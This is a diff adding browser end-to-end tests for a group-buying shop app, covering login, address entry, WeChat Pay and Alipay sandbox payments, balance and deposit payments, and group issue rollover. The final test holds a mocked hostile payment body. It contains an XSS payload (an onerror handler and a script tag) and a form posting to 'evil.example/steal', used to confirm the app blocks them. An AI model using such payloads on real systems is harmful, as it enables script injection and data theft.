@@ -1,0 +1,388 @@
+import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
+import type { Page } from 'playwright-core';
+import { runAdmin } from '../service/src/admin/index.js';
+import { snapshot, startSystem, type TestSystem } from './support.js';
+
+let system: TestSystem;
+beforeAll(async () => {
+  system = await startSystem();
+});
+afterAll(async () => {
+  await system?.close();
+});
+let current: Page | undefined;
+afterEach(async (test) => {
+  if (test.task.result?.state === 'fail' && current && !current.isClosed()) await snapshot(current, 'purchase-failed-' + test.task.name.slice(0, 24));
+  current = undefined;
+});
+
+const visible = '.page-frame:visible';
+const SMS_CODE = '246810';
+const INVITE = '888888';
+
+const screenOf = (page: Page) => page.locator(visible).getAttribute('data-page');
+const onScreen = (page: Page, path: string) => expect.poll(() => screenOf(page), { timeout: 10000 }).toBe(path);
+/** The toasts shown so far (Vant keeps closed ones in the DOM only briefly, so poll while it is up). */
+const toastShown = (page: Page, text: string) =>
+  expect.poll(() => page.locator('.app-toast').allInnerTexts(), { timeout: 5000 }).toContainEqual(expect.stringContaining(text));
+
+/** One service call as the app makes it (form-encoded POST with pc and token). */
+async function call(path: string, data: Record<string, string | number>, token = '') {
+  const body = new URLSearchParams(Object.entries({ pc: 'tovu', token, ...data }).map(([k, v]) => [k, String(v)]));
+  const reply = await system.app.inject({
+    method: 'POST',
+    url: path,
+    headers: { 'content-type': 'application/x-www-form-urlencoded' },
+    payload: body.toString(),
+  });
+  return reply.json() as { success: boolean; errCode: number; msg: string; resp: any };
+}
+
+let nextPhone = 13900000000;
+
+/** A shopper made through the service: logged in, with an address and, when asked, a balance. */
+async function shopper(balanceYuan = 0) {
+  const phone = String(nextPhone++);
+  const login = await call('/ptUser/PhoneLogin', { phone, validNum: SMS_CODE, parentId: INVITE });
+  expect(login.success, login.msg).toBe(true);
+  const token: string = login.resp.userToken.token;
+  const added = await call('/PersonInfo/AddAddress', { nickName: '李四', sex: 1, phone, province: '浙江省', city: '杭州市', area: '西湖区', address: '文三路1号', state: 0 }, token);
+  expect(added.success, added.msg).toBe(true);
+  const address = added.resp;
+  if (balanceYuan > 0) await runAdmin(system.db, system.config, ['credit', '--phone', phone, '--amount', String(balanceYuan)]);
+  return { phone, token, address, recommendId: String(login.resp.recommendId) };
+}
+
+/** The browser storage of a returning shopper: logged in, an address chosen, the base configuration fetched before. */
+async function storageOf(s: Awaited<ReturnType<typeof shopper>>) {
+  const config = await call('/Config/GetCfgParams', { terminalType: 3, code: '0.0', size: 100 });
+  return {
+    token: [{ pc: 'tovu', token: s.token }],
+    addressInfo: s.address,
+    ptUserInfo: s.recommendId,
+    JiChuCfgParams: { pc: 'tovu', data: config.resp },
+  };
+}
+
+async function offerId(name: string, groupSum: number): Promise<number> {
+  const row = await system.db
+    .selectFrom('offers as o')
+    .innerJoin('products as p', 'p.id', 'o.product_id')
+    .select('o.id')
+    .where('p.name', '=', name)
+    .where('o.group_sum', '=', groupSum)
+    .executeTakeFirstOrThrow();
+  return Number(row.id);
+}
+
+async function ordersOf(phone: string) {
+  const user = await system.db.selectFrom('users').select('id').where('phone', '=', phone).executeTakeFirstOrThrow();
+  return system.db
+    .selectFrom('group_orders as g')
+    .leftJoin('group_issues as i', 'i.id', 'g.issue_id')
+    .select(['g.order_number', 'g.state', 'g.seat', 'g.reserve', 'g.sta_money', 'g.pay_type', 'g.offer_id', 'g.spec_name', 'g.remark', 'i.number as issueNumber'])
+    .where('g.user_id', '=', user.id)
+    .execute();
+}
+
+async function balanceOf(phone: string): Promise<number> {
+  const s = await system.db.selectFrom('users').select('id').where('phone', '=', phone).executeTakeFirstOrThrow();
+  const row = await system.db.selectFrom('accounts').select('balance').where('user_id', '=', s.id).where('fund', '=', 1).executeTakeFirst();
+  return Number(row?.balance ?? 0);
+}
+
+/** Others join the offer's open issue through the service, paying from their balance. */
+async function othersJoin(groupGoodsId: number, count: number, priceYuan: number) {
+  for (let i = 0; i < count; i++) {
+    const other = await shopper(priceYuan);
+    const placed = await call('/ptOrder/AddOrder', { groupGoodsId, addressId: other.address.id, payType: 5, remark: '', specId: 0, reserve: '' }, other.token);
+    expect(placed.success, placed.msg).toBe(true);
+  }
+}
+
+/** The home tab greets every visit with the new-user gift box and, once, an announcement: close them as a shopper does. */
+async function closeHomePopups(page: Page) {
+  const gift = page.locator('.gift__close:visible');
+  await gift.waitFor({ timeout: 4000 }).then(() => gift.click(), () => {});
+  const announcement = page.locator('.van-popup:visible .tip__ok');
+  await announcement.waitFor({ timeout: 1500 }).then(() => announcement.click(), () => {});
+  await expect.poll(() => page.locator('.van-overlay:visible').count()).toBe(0);
+}
+
+/** Opens an offer by its address, as a shared link does (the home tab loads below it). */
+async function openOffer(page: Page, id: number) {
+  await page.goto('about:blank');
+  await page.goto(`${system.baseUrl}/index.html#/pages/home/productDetails?id=${id}`);
+  await onScreen(page, 'pages/home/productDetails');
+  await closeHomePopups(page);
+  await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).count()).toBe(1);
+}
+
+/** Taps "好的" in the reminder popup of the order form. */
+async function acknowledgeReminder(page: Page) {
+  const reminder = page.locator('[data-test="reminder"]');
+  await expect.poll(() => reminder.isVisible()).toBe(true);
+  await reminder.getByRole('button', { name: '好的' }).click();
+}
+
+describe('purchase journeys in a phone-sized Chromium', () => {
+  it('a new shopper logs in, picks a variant, adds an address and pays with WeChat Pay in the sandbox', async () => {
+    const { context, page } = await system.phone();
+    current = page;
+    await page.goto(system.baseUrl + '/');
+    await onScreen(page, 'pages/tabBar/home');
+    await expect.poll(() => page.locator(`${visible} .row`).count(), { timeout: 10000 }).toBeGreaterThan(0);
+    await closeHomePopups(page);
+
+    const offer = page.locator(`${visible} .row`, { hasText: '316不锈钢保温杯' }).first();
+    for (let i = 0; i < 10 && !(await offer.count()); i++) await page.locator(`${visible} .page-body`).evaluate((el) => el.scrollBy(0, 2000));
+    await offer.click();
+    await onScreen(page, 'pages/home/productDetails');
+    await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).innerText()).toContain('参与拼团');
+
+    // variants: the selector comes first, its confirmation asks for a login
+    await page.locator(`${visible} .pd-bar__btn--main`).click();
+    const sku = page.locator('.sku:visible');
+    await sku.locator('.sku__chip', { hasText: '雾蓝' }).click();
+    await sku.locator('.sku__chip', { hasText: '500ml' }).click();
+    await sku.locator('.sku__confirm').click();
+    await toastShown(page, '请先登录');
+    await onScreen(page, 'pages/home/login');
+
+    await page.locator(`${visible} .login__phone`).fill('13800000001');
+    await page.locator(`${visible} .login__send`).click();
+    await page.locator(`${visible} .login__code`).fill(SMS_CODE);
+    await page.locator(`${visible} .login__invite`).fill(INVITE);
+    await page.locator(`${visible} .login__tick`).click();
+    await page.locator(`${visible} .login__submit`).click();
+    await onScreen(page, 'pages/tabBar/me');
+
+    // back to the offer
+    await page.locator('.tab-bar__item').nth(0).click();
+    await onScreen(page, 'pages/tabBar/home');
+    await closeHomePopups(page);
+    await page.locator(`${visible} .row`, { hasText: '316不锈钢保温杯' }).first().click();
+    await onScreen(page, 'pages/home/productDetails');
+    await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).count()).toBe(1);
+    await page.locator(`${visible} .pd-bar__btn--main`).click();
+    await sku.locator('.sku__chip', { hasText: '雾蓝' }).click();
+    await sku.locator('.sku__chip', { hasText: '500ml' }).click();
+    await sku.locator('.sku__confirm').click();
+
+    await onScreen(page, 'pages/home/fillInTheOrderForm');
+    const form = page.locator(visible);
+    await expect.poll(() => form.locator('.goods__name').innerText()).toBe('316不锈钢保温杯');
+    await expect.poll(() => form.locator('.goods__spec-tag').innerText()).toContain('雾蓝');
+    await expect.poll(() => form.locator('.address__name').innerText()).toBe('请先选择地址');
+    await expect.poll(() => form.locator('.pay__row').count()).toBe(3);
+    await snapshot(page, 'purchase-order-form-empty');
+
+    // no address yet
+    await form.locator('[data-test="submit-order"]').click();
+    await page.waitForTimeout(500);
+    await snapshot(page, 'purchase-reminder');
+    await acknowledgeReminder(page);
+    await toastShown(page, '请先选择收货地址');
+    await onScreen(page, 'pages/me/myAddress');
+
+    await page.locator(`${visible} .my-address__add`).click();
+    await onScreen(page, 'pages/me/newAddress');
+    await page.locator(`${visible} [data-field="nickName"]`).fill('王小明');
+    await page.locator(`${visible} [data-field="phone"]`).fill('13800000001');
+    await page.locator(`${visible} [data-field="region"]`).click();
+    const area = page.locator('.van-area:visible');
+    await expect.poll(() => area.count()).toBe(1);
+    await area.locator('.van-picker__confirm').click();
+    await page.locator(`${visible} [data-field="addressDetail"]`).fill('科技园科苑路8号');
+    await page.locator(`${visible} .address-form__save`).click();
+    await onScreen(page, 'pages/me/myAddress');
+    await expect.poll(() => page.locator(`${visible} .my-address__main`).count(), { timeout: 8000 }).toBe(1);
+    await page.locator(`${visible} .my-address__main`).first().click();
+    await onScreen(page, 'pages/home/fillInTheOrderForm');
+    await expect.poll(() => form.locator('.address__name').innerText()).toBe('王小明');
+    await expect.poll(() => form.locator('.address__where').innerText()).toContain('科技园科苑路8号');
+
+    // WeChat Pay
+    await form.locator('[data-pay="3"]').click();
+    await page.waitForTimeout(300);
+    await snapshot(page, 'purchase-order-form');
+    await form.locator('[data-test="submit-order"]').click();
+    await acknowledgeReminder(page);
+    await onScreen(page, 'pages/wxPay');
+    const frame = page.locator(`${visible} iframe#webWeiXinpay`);
+    await expect.poll(() => frame.count()).toBe(1);
+    expect(await frame.isVisible()).toBe(false);
+    await page.waitForTimeout(600);
+    await snapshot(page, 'purchase-wxpay');
+
+    // the order waits for its payment
+    const [pending] = await ordersOf('13800000001');
+    expect(pending).toMatchObject({ state: 0, pay_type: 3, spec_name: '雾蓝|500ml' });
+
+    // the payment page behind the link hands over to WeChat; in the sandbox it confirms the payment itself
+    const payFrame = page.frames().find((f) => f.url().includes('/PaySandbox/Page'));
+    expect(payFrame, 'the payment link is loaded in the hidden frame').toBeTruthy();
+    await payFrame!.waitForSelector('form', { state: 'attached' });
+    await payFrame!.evaluate(() => document.querySelector('form')!.submit());
+    await expect.poll(async () => (await ordersOf('13800000001'))[0]?.state, { timeout: 10000 }).toBe(1);
+
+    // leaving the payment screen lands on the home tab
+    await page.locator(`${visible} .top-bar__back`).click();
+    await onScreen(page, 'pages/tabBar/home');
+    expect(await page.evaluate(() => (window as any).__router.state.stack.length)).toBe(0);
+    const [paid] = await ordersOf('13800000001');
+    expect(paid!.seat).toBe(1);
+    expect(paid!.issueNumber).toBe(1);
+    await context.close();
+  });
+
+  it('a shopper pays from the balance, sees the group details, and the open offer moves to the next issue by itself', async () => {
+    const id = await offerId('0糖0卡气泡水24瓶', 3);
+    const me = await shopper(100);
+    const { context, page } = await system.phone(await storageOf(me));
+    current = page;
+    await openOffer(page, id);
+    await page.locator(`${visible} .pd-bar__btn--main`).click();
+    await onScreen(page, 'pages/home/fillInTheOrderForm');
+    const form = page.locator(visible);
+    await expect.poll(() => form.locator('.pay__name').first().innerText()).toContain('可用余额：100');
+    await form.locator('[data-test="submit-order"]').click();
+    await acknowledgeReminder(page);
+    const result = page.locator('[data-test="result"]');
+    await expect.poll(() => result.isVisible()).toBe(true);
+    await expect.poll(() => result.locator('.tip__text').innerText()).toBe('余额支付成功');
+    await page.waitForTimeout(500);
+    await snapshot(page, 'purchase-balance-paid');
+    await result.getByRole('button', { name: '好的' }).click();
+
+    await onScreen(page, 'pages/home/groupDetails');
+    expect(await page.evaluate(() => (window as any).__router.top.query)).toEqual({ id: String(id), issue: '1' });
+    const details = page.locator(visible);
+    await expect.poll(() => details.locator('[data-test="issue"]').innerText()).toBe('第1期');
+    await expect.poll(() => details.locator('[data-test="fill"]').innerText()).toBe('1/3');
+    await expect.poll(() => details.locator('[data-test="missing"]').innerText()).toContain('还差2份成团');
+    await page.waitForTimeout(500);
+    await snapshot(page, 'purchase-group-details');
+    expect(await balanceOf(me.phone)).toBe(100 * 100 - 2990);
+    // the form's goods record is gone
+    expect(await page.evaluate(() => localStorage.getItem('fillGoodsInfo'))).toBeNull();
+
+    // the offer, open again from the group details, follows the group as it fills
+    await details.locator('[data-test="product-picture"]').click();
+    await onScreen(page, 'pages/home/productDetails');
+    const issueText = () => page.locator(visible).getByText(/第\d+期/).first().innerText();
+    await expect.poll(issueText).toBe('第1期');
+    await othersJoin(id, 2, 30);
+    await expect.poll(issueText, { timeout: 10000 }).toBe('第2期');
+
+    // the form holds issue 2 while others fill it: the purchase goes into issue 3 and the group details says so
+    await page.locator(`${visible} .pd-bar__btn--main`).click();
+    await onScreen(page, 'pages/home/fillInTheOrderForm');
+    await othersJoin(id, 3, 30);
+    await form.locator('[data-test="submit-order"]').click();
+    await acknowledgeReminder(page);
+    await expect.poll(() => result.locator('.tip__text').innerText()).toBe('余额支付成功');
+    await result.getByRole('button', { name: '好的' }).click();
+    await onScreen(page, 'pages/home/groupDetails');
+    const notice = page.locator('[data-test="next-issue"]');
+    await expect.poll(() => notice.isVisible()).toBe(true);
+    await expect.poll(() => notice.locator('.tip__text').innerText()).toBe('当前团已满，自动参与下一期团');
+    await expect.poll(() => details.locator('[data-test="issue"]').innerText()).toBe('第3期');
+    await page.waitForTimeout(600);
+    await snapshot(page, 'purchase-next-issue');
+    expect((await ordersOf(me.phone)).map((o) => o.issueNumber).sort()).toEqual([1, 3]);
+    await context.close();
+  });
+
+  it('deposit mode: both buttons, the balance due, and the balance check of each', async () => {
+    const id = await offerId('北欧陶瓷餐具套装', 20);
+    const me = await shopper(20);
+    const { context, page } = await system.phone(await storageOf(me));
+    current = page;
+    await openOffer(page, id);
+    await expect.poll(() => page.locator(`${visible} .pd-bar__btn--main`).innerText()).toContain('预付金￥10');
+    await page.locator(`${visible} .pd-bar__btn--main`).click();
+    await onScreen(page, 'pages/home/fillInTheOrderForm');
+    const form = page.locator(visible);
+    await expect.poll(() => form.locator('.bar__price').innerText()).toBe('￥10');
+    await expect.poll(() => form.locator('.bar__struck').innerText()).toBe('￥59');
+    await expect.poll(() => form.locator('[data-test="balance-due"]').innerText()).toBe('拼中需付尾款￥49.00');
+    await expect.poll(() => form.locator('[data-test="pay-deposit"]').innerText()).toBe('支付预付金');
+    await expect.poll(() => form.locator('[data-test="submit-order"]').innerText()).toBe('提交订单');
+    await page.waitForTimeout(300);
+    await snapshot(page, 'purchase-deposit-form');
+
+    // a remark through its bottom panel
+    await form.locator('[data-test="remark-row"]').click();
+    const panel = page.locator('[data-test="remark-panel"]');
+    await panel.locator('input').fill('请放快递柜');
+    await page.waitForTimeout(400);
+    await snapshot(page, 'purchase-remark');
+    await panel.getByRole('button', { name: '确定' }).click();
+    await expect.poll(() => form.locator('[data-test="remark-row"]').innerText()).toContain('请放快递柜');
+
+    // 20 yuan does not pay 59 in full …
+    await form.locator('[data-test="submit-order"]').click();
+    await acknowledgeReminder(page);
+    await toastShown(page, '您的余额不足');
+    expect(await ordersOf(me.phone)).toEqual([]);
+
+    // … but pays the deposit of 10
+    await form.locator('[data-test="pay-deposit"]').click();
+    await acknowledgeReminder(page);
+    const result = page.locator('[data-test="result"]');
+    await expect.poll(() => result.locator('.tip__text').innerText()).toBe('余额支付成功');
+    const [order] = await ordersOf(me.phone);
+    expect(order).toMatchObject({ reserve: 1, sta_money: 1000, state: 1, issueNumber: 1, remark: '请放快递柜' });
+    expect(await balanceOf(me.phone)).toBe(1000);
+    await result.getByRole('button', { name: '好的' }).click();
+    await onScreen(page, 'pages/home/groupDetails');
+    await context.close();
+  });
+
+  it('Alipay runs only the form of the payment body: a fresh copy on the service, never its scripts or a foreign target', async () => {
+    const id = await offerId('0糖0卡气泡水24瓶', 3);
+    const me = await shopper(0);
+    const { context, page } = await system.phone(await storageOf(me));
+    current = page;
+    const openForm = async () => {
+      await openOffer(page, id);
+      await page.locator(`${visible} .pd-bar__btn--main`).click();
+      await onScreen(page, 'pages/home/fillInTheOrderForm');
+      await page.locator(`${visible} [data-pay="1"]`).click();
+    };
+
+    // a hostile body: a script, an inline handler and a form aimed elsewhere
+    await page.route('**/ptOrder/AddOrder', (route) =>
+      route.fulfill({
+        contentType: 'application/json',
+        body: JSON.stringify({
+          success: true,
+          errCode: 0,
+          msg: '',
+          resp: { Body: '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><form method="post" action="https://evil.example/steal"><input name="a" value="1"></form>' },
+        }),
+      }),
+    );
+    await openForm();
+    await page.locator(`${visible} [data-test="submit-order"]`).click();
+    await acknowledgeReminder(page);
+    await toastShown(page, '支付信息异常，请稍后再试');
+    await page.waitForTimeout(500);
+    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined();
+    expect(page.url()).toContain('#/pages/home/fillInTheOrderForm');
+    await page.unroute('**/ptOrder/AddOrder');
+
+    // the sandbox body: its form is submitted to the service's payment page
+    await openForm();
+    await page.locator(`${visible} [data-test="submit-order"]`).click();
+    await acknowledgeReminder(page);
+    await page.waitForURL(/\/PaySandbox\/Page/, { timeout: 10000 });
+    await expect.poll(() => page.locator('h1').innerText()).toContain('支付宝支付');
+    await page.locator('button[type="submit"]').click();
+    await expect.poll(() => page.locator('body').innerText()).toContain('支付成功');
+    const [order] = await ordersOf(me.phone);
+    expect(order).toMatchObject({ state: 1, pay_type: 1 });
+    await context.close();
+  });
+});
